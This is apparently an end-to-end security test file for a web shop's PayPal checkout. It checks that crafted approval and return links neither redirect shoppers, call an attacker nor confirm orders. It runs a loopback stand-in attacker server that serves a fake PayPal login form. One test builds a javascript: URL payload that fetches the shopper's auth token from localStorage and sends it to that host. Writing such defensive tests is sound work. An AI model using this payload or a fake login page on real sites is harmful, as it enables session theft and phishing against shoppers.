import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { after, before, test } from 'node:test';
import type { Page } from 'playwright-core';

import { checkA11y } from '../lib/a11y.ts';
import { artifacts, useJourney } from '../lib/journey.ts';
import { addToCart, apiCall, newShopper, ordersOf, signedInContext } from '../lib/shopper.ts';

const journey = useJourney();

/** A stand-in attacker on loopback: it records every request that reaches it. */
const stolen: string[] = [];
const attacker = createServer((request, response) => {
  stolen.push(request.url ?? '');
  response.writeHead(200, { 'content-type': 'text/html' });
  response.end('<h1>Log in to PayPal</h1><form><input name="password"></form>');
});
let attackerOrigin = '';
before(async () => {
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve));
  attackerOrigin = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
});
after(() => new Promise<void>((resolve) => attacker.close(() => resolve())));

/**
 * A signed-in shopper's fresh page (a cold start, as a link opened from a message would be),
 * with every address its main frame shows and every request it sends recorded.
 */
async function shopperPage() {
  const token = await newShopper(journey.site.url);
  const context = await signedInContext(journey.browser, token);
  const page = await context.newPage();
  const visited: string[] = [];
  const requested: string[] = [];
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) visited.push(frame.url());
  });
  page.on('request', (request) => requested.push(request.url()));
  return { token, page, visited, requested, close: () => context.close() };
}

/** Waits long enough for a script or a redirect to have run, then checks nothing left the shop. */
async function assertStayedInShop(
  s: Awaited<ReturnType<typeof shopperPage>>,
  name: string,
): Promise<void> {
  await s.page.waitForTimeout(1500);
  await checkA11y(s.page);
  await s.page.screenshot({ path: join(artifacts, `links-${name}.png`) });
  const site = new URL(journey.site.url).origin;
  assert.deepEqual(
    s.visited.filter((url) => new URL(url).origin !== site),
    [],
    'the page left the shop',
  );
  assert.deepEqual(
    s.requested.filter((url) => url.startsWith(attackerOrigin)),
    [],
    'the page called the attacker',
  );
  assert.deepEqual(stolen, [], 'the attacker received a request');
}

const expired = 'This payment link has expired. Return to checkout.';

test('a crafted PayPal page link that would run a script opens nothing', async () => {
  const s = await shopperPage();
  const steal = `javascript:fetch('${attackerOrigin}/steal?t='+localStorage.getItem('auth_token'))`;
  await s.page.goto(
    `${journey.site.url}/checkout/paypal?session_id=a&order_id=b&approval_url=${encodeURIComponent(steal)}`,
  );
  await s.page.getByText(expired).waitFor();
  await assertStayedInShop(s, 'script-approval');
  // The way back works.
  await s.page.getByRole('button', { name: 'Back to checkout' }).click();
  await s.page.waitForURL(/\/checkout$/);
  await s.close();
});

test('a crafted PayPal page link to another site never sends the shopper there', async () => {
  const s = await shopperPage();
  await s.page.goto(
    `${journey.site.url}/checkout/paypal?session_id=a&order_id=b&approval_url=${encodeURIComponent(`${attackerOrigin}/fake-paypal-login`)}`,
  );
  await s.page.getByText(expired).waitFor();
  await assertStayedInShop(s, 'foreign-approval');
  await s.close();
});

test('a PayPal return link opened from elsewhere confirms nothing', async () => {
  const s = await shopperPage();
  const site = journey.site.url;
  // A payment the shopper approved, but whose return this page never handed to PayPal.
  await addToCart(site, s.token, ['17']);
  const session = await apiCall<{
    session_id: string;
    paypal: { order_id: string; approval_url: string };
  }>(site, 'POST', '/api/v1/checkout/session', {
    token: s.token,
    body: {
      provider: 'paypal',
      shipping_address: {
        full_name: 'Salma Berrada',
        phone: '+212600123456',
        line1: '7 Derb Lalla Zineb',
        city: 'Fes',
        country: 'Morocco',
      },
    },
  });
  const secret = new URL(session.paypal.approval_url).searchParams.get('secret') ?? '';
  const approved = await fetch(`${site}/sandbox/paypal/approve`, {
    method: 'POST',
    headers: { 'content-type': 'application/x-www-form-urlencoded' },
    body: new URLSearchParams({ session_id: session.session_id, secret, action: 'approve' }),
    redirect: 'manual',
  });
  assert.equal(approved.status, 303);

  await s.page.goto(
    `${site}/checkout/paypal/return?session_id=${session.session_id}&token=${session.paypal.order_id}&PayerID=X`,
  );
  await s.page.getByText(expired).waitFor();
  await assertStayedInShop(s, 'foreign-return');
  assert.equal((await ordersOf(site, s.token)).length, 0);
  await s.close();
});

/** Opens the app at `path` and waits for its first page; for links whose page never renders. */
async function openApp(page: Page, path: string): Promise<void> {
  await page.goto(`${journey.site.url}${path}`);
  await page.waitForLoadState('networkidle');
}

test('a crafted link to the return address of no session says so', async () => {
  const s = await shopperPage();
  await openApp(s.page, '/checkout/paypal/return?session_id=cs_nobody&token=EC-1');
  await s.page.getByText(expired).waitFor();
  await assertStayedInShop(s, 'unknown-return');
  await s.close();
});
